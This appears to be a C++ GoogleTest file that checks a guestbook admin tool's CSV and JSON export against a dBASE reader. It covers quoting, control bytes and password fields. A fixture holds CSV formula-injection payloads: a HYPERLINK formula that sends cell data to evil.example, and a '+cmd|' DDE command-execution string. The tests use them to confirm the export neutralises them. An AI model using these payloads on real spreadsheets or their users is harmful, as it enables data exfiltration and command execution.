// export in both formats, read back by Python's csv and json modules and
// held against what an independent dBASE reader (dbfread) reads of the
// same table: every counted entry, live, deleted and hidden, with its
// status, and the passwords only when asked for.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "tests/support/admin_process.h"
#include "tests/support/cgi_process.h"
#include "tests/support/expected_record.h"
#include "tests/support/guestbook_requests.h"
#include "tests/support/sample_entries.h"
#include "tests/support/table_checks.h"

namespace {

using guestbook::Entry;

const Entry Quoting{.name = "Smith, \"Jo\"",
                    .address = "a,b",
                    .city = "\"",
                    .state = "\"\"",
                    .country = ",",
                    .postal = "x",
                    .phone = "x",
                    .email = "jo@example.org",
                    .fax = "x",
                    .webPage = "x",
                    .comment = "Said \"hi\", then \\left\\",
                    .password = "jopw"};

// Cells a spreadsheet would run as formulas.
const Entry Formulas{.name = "=HYPERLINK(\"http://evil.example/?\"&A1,\"c\")",
                     .address = "x",
                     .city = "@SUM(1+1)",
                     .state = "x",
                     .country = "x",
                     .postal = "x",
                     .phone = "x",
                     .email = "-2+3",
                     .fax = "tab",
                     .webPage = "x",
                     .comment = "+cmd|' /C calc'!A0",
                     .password = "=pw"};

// Only what must be given: the guestbook stores "No Entry" for the rest.
const Entry Quiet{.name = "Quiet", .password = "qpw"};

// Seven entries: Ann live, Bob deleted by his visitor, markup, quoting,
// hidden, one with every optional field left empty and one of formulas.
// The hidden one holds control bytes the guestbook never writes but
// another program might.
struct ExportBook {
    ScratchDirectory dir;
    std::string table() const { return guestbook::TablePath(dir.path()).string(); }
    ExportBook() {
        for (const Entry& entry :
             {sample::Ann, sample::Bob, sample::Markup, Quoting, sample::Ann, Quiet, Formulas}) {
            guestbook::SignBook(dir.path(), entry);
        }
        guestbook::PostFunction(dir.path(), "DELETE", {{"PAGE", "2"}, {"PASSWORD", "bobpw"}});
        RunAdmin({table(), "hide", "5"});
        std::string bytes = ReadFileBytes(table());
        const std::uint32_t comment =
            expected::RecordOffset(5) + 1 + 10 + 8 + 40 + 40 + 20 * 5 + 40 + 20 + 60;
        bytes[comment] = '\x01';
        bytes[comment + 1] = '\x1f';
        bytes[comment + 2] = '\x7f';
        WriteFileBytes(table(), bytes);
    }
};

// What a CSV cell holds of a value: a "'" before what a spreadsheet would
// take for a formula, and a control byte as "?".
std::string CsvCell(const std::string& value) {
    std::string cell =
        !value.empty() && std::string_view("=+-@\t\r").find(value[0]) != std::string_view::npos
            ? "'"
            : "";
    for (char c : value) {
        const auto byte = static_cast<unsigned char>(c);
        cell += byte < 0x20 || byte == 0x7F ? '?' : c;
    }
    return cell;
}

// The values as an export gives them: an optional field left empty is
// empty; CSV cells as CsvCell makes them, JSON strings exact.
std::vector<std::string> Exported(const guestbook::TableRecord& record, const std::string& format,
                                  bool withPasswords) {
    std::vector<std::string> values(record.values.begin(), record.values.end() - 1);
    if (withPasswords)
        values.push_back(record.values[13]);
    for (std::size_t i = 0; i < values.size(); ++i) {
        if (i >= 3 && i <= 12 && values[i] == "No Entry")
            values[i].clear();
        if (format == "csv")
            values[i] = CsvCell(values[i]);
    }
    return values;
}

std::string StatusOf(const guestbook::TableRecord& record) {
    if (record.flag != '*')
        return "live";
    return record.values[13].empty() ? "hidden" : "deleted";
}

void ExpectExportMatchesDbfread(const ExportBook& book, const std::string& format,
                                bool withPasswords) {
    std::vector<std::string> words{book.table(), "export", "--format", format};
    if (withPasswords)
        words.push_back("--with-passwords");
    const AdminResult run = RunAdmin(words);
    ASSERT_EQ(run.exitCode, 0) << run.error;
    EXPECT_EQ(run.error, "");
    const std::filesystem::path file = book.dir.path() / ("export." + format);
    WriteFileBytes(file, run.output);

    const guestbook::ExportContents exported = guestbook::ReadExportBack(format, file);
    ASSERT_TRUE(exported.read) << exported.failure << run.output;
    const guestbook::TableContents theirs = guestbook::ReadThroughDbfread(book.table());
    ASSERT_TRUE(theirs.opened) << theirs.failure;
    ASSERT_EQ(exported.rows.size(), theirs.records.size());
    for (std::size_t i = 0; i < theirs.records.size(); ++i) {
        const guestbook::TableRecord& record = theirs.records[i];
        std::vector<std::string> wanted{std::to_string(i + 1), StatusOf(record)};
        const std::vector<std::string> values = Exported(record, format, withPasswords);
        wanted.insert(wanted.end(), values.begin(), values.end());
        EXPECT_EQ(exported.rows[i], wanted) << format << " entry " << i + 1;
    }
}

TEST(AdminExport, CsvReadsBackAsDbfreadReadsTheTable) {
    ExportBook book;
    ExpectExportMatchesDbfread(book, "csv", false);
    ExpectExportMatchesDbfread(book, "csv", true);
}

TEST(AdminExport, JsonReadsBackAsDbfreadReadsTheTable) {
    ExportBook book;
    ExpectExportMatchesDbfread(book, "json", false);
    ExpectExportMatchesDbfread(book, "json", true);
}

TEST(AdminExport, CsvIsTheDefaultAndQuotesOnlyWhereItMust) {
    ExportBook book;
    const AdminResult run = RunAdmin({book.table(), "export"});
    ASSERT_EQ(run.exitCode, 0);
    const std::string header =
        "record,status,date,time,name,address,city,state,country,postal,phone,email,fax,webpage,"
        "comment\r\n";
    EXPECT_EQ(run.output.substr(0, header.size()), header);
    EXPECT_NE(
        run.output.find("\r\n4,live,2026/07/04,09:05:30,\"Smith, \"\"Jo\"\"\",\"a,b\",\"\"\"\","
                        "\"\"\"\"\"\",\",\",x,x,jo@example.org,x,x,\"Said \"\"hi\"\", then "
                        "\\left\\\"\r\n"),
        std::string::npos)
        << run.output;
}

TEST(AdminExport, JsonEscapesControlBytes) {
    ExportBook book;
    const AdminResult run = RunAdmin({book.table(), "export", "--format", "json"});
    ASSERT_EQ(run.exitCode, 0);
    EXPECT_EQ(run.output.substr(0, 2), "[\n");
    EXPECT_EQ(run.output.substr(run.output.size() - 4), "}\n]\n");
    EXPECT_NE(run.output.find("\"comment\": \"\\u0001\\u001f\\u007f"), std::string::npos)
        << run.output;
    EXPECT_NE(run.output.find("\"name\": \"Smith, \\\"Jo\\\"\""), std::string::npos);
    EXPECT_NE(run.output.find("\"comment\": \"Said \\\"hi\\\", then \\\\left\\\\\""),
              std::string::npos);
    EXPECT_EQ(run.output.find("password"), std::string::npos);
}

TEST(AdminExport, AnEmptyTableExportsNoEntries) {
    ScratchDirectory dir;
    // A run started by hand, without a request, only makes the table.
    RunCgi({.program = MarrowbyProgram(),
            .startedAs = dir.path() / "marrowby",
            .environment = {},
            .body = "",
            .workingDirectory = dir.path(),
            .fakeTime = ""});
    const std::string table = guestbook::TablePath(dir.path()).string();
    ASSERT_TRUE(std::filesystem::exists(table));
    EXPECT_EQ(RunAdmin({table, "export", "--format", "json"}).output, "[]\n");
    EXPECT_EQ(RunAdmin({table, "export"}).output,
              "record,status,date,time,name,address,city,state,country,postal,phone,email,fax,"
              "webpage,comment\r\n");
    EXPECT_EQ(RunAdmin({table, "list"}).output, "");
}

// An optional field left empty is stored as "No Entry", which nobody
// typed: empty cells and strings in exports, "No Entry" where people read.
TEST(AdminExport, EmptyFieldsAreEmptyCells) {
    ExportBook book;
    const std::string empties = ",,,,,,,,,";
    const AdminResult csv = RunAdmin({book.table(), "export"});
    EXPECT_NE(csv.output.find("\r\n6,live,2026/07/04,09:05:30,Quiet" + empties + ",\r\n"),
              std::string::npos)
        << csv.output;
    EXPECT_EQ(csv.output.find("No Entry"), std::string::npos);
    EXPECT_EQ(RunAdmin({book.table(), "list", "--format", "csv"}).output, csv.output);
    const AdminResult json = RunAdmin({book.table(), "export", "--format", "json"});
    EXPECT_NE(json.output.find("\"name\": \"Quiet\", \"address\": \"\", \"city\": \"\""),
              std::string::npos)
        << json.output;
    EXPECT_EQ(json.output.find("No Entry"), std::string::npos);
    const AdminResult shown = RunAdmin({book.table(), "show", "6"});
    EXPECT_NE(shown.output.find("\nAddress         No Entry\n"), std::string::npos) << shown.output;
}

// A spreadsheet opening the CSV runs none of it; JSON keeps every value.
// Another program may have written a tab or a carriage return first.
TEST(AdminExport, CsvCellsThatWouldRunAsFormulasGetAQuote) {
    ExportBook book;
    std::string bytes = ReadFileBytes(book.table());
    const std::uint32_t fax = expected::RecordOffset(7) + 1 + 10 + 8 + 40 + 40 + 20 * 5 + 40;
    bytes[fax] = '\t';
    bytes[fax + 20] = '\r';
    WriteFileBytes(book.table(), bytes);
    const std::string row =
        "\r\n7,live,2026/07/04,09:05:30,\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"c\","
        "x,'@SUM(1+1),x,x,x,x,'-2+3,'?ab,'?,'+cmd|' /C calc'!A0\r\n";
    for (const std::vector<std::string>& words :
         {std::vector<std::string>{"export"},
          std::vector<std::string>{"list", "--format", "csv"}}) {
        std::vector<std::string> run{book.table()};
        run.insert(run.end(), words.begin(), words.end());
        const AdminResult csv = RunAdmin(run);
        EXPECT_NE(csv.output.find(row), std::string::npos) << words[0] << csv.output;
    }
    const AdminResult passwords = RunAdmin({book.table(), "export", "--with-passwords"});
    EXPECT_NE(passwords.output.find("'+cmd|' /C calc'!A0,'=pw\r\n"), std::string::npos);
    const AdminResult json = RunAdmin({book.table(), "export", "--format", "json"});
    EXPECT_NE(json.output.find("\"name\": \"=HYPERLINK(\\\"http://evil.example/?\\\"&A1,\\\"c\", "
                               "\"address\": \"x\", \"city\": \"@SUM(1+1)\""),
              std::string::npos)
        << json.output;
    EXPECT_NE(json.output.find("\"email\": \"-2+3\", \"fax\": \"\\u0009ab\""), std::string::npos);
    EXPECT_NE(json.output.find("\"comment\": \"+cmd|' /C calc'!A0\""), std::string::npos);
}

}  // namespace
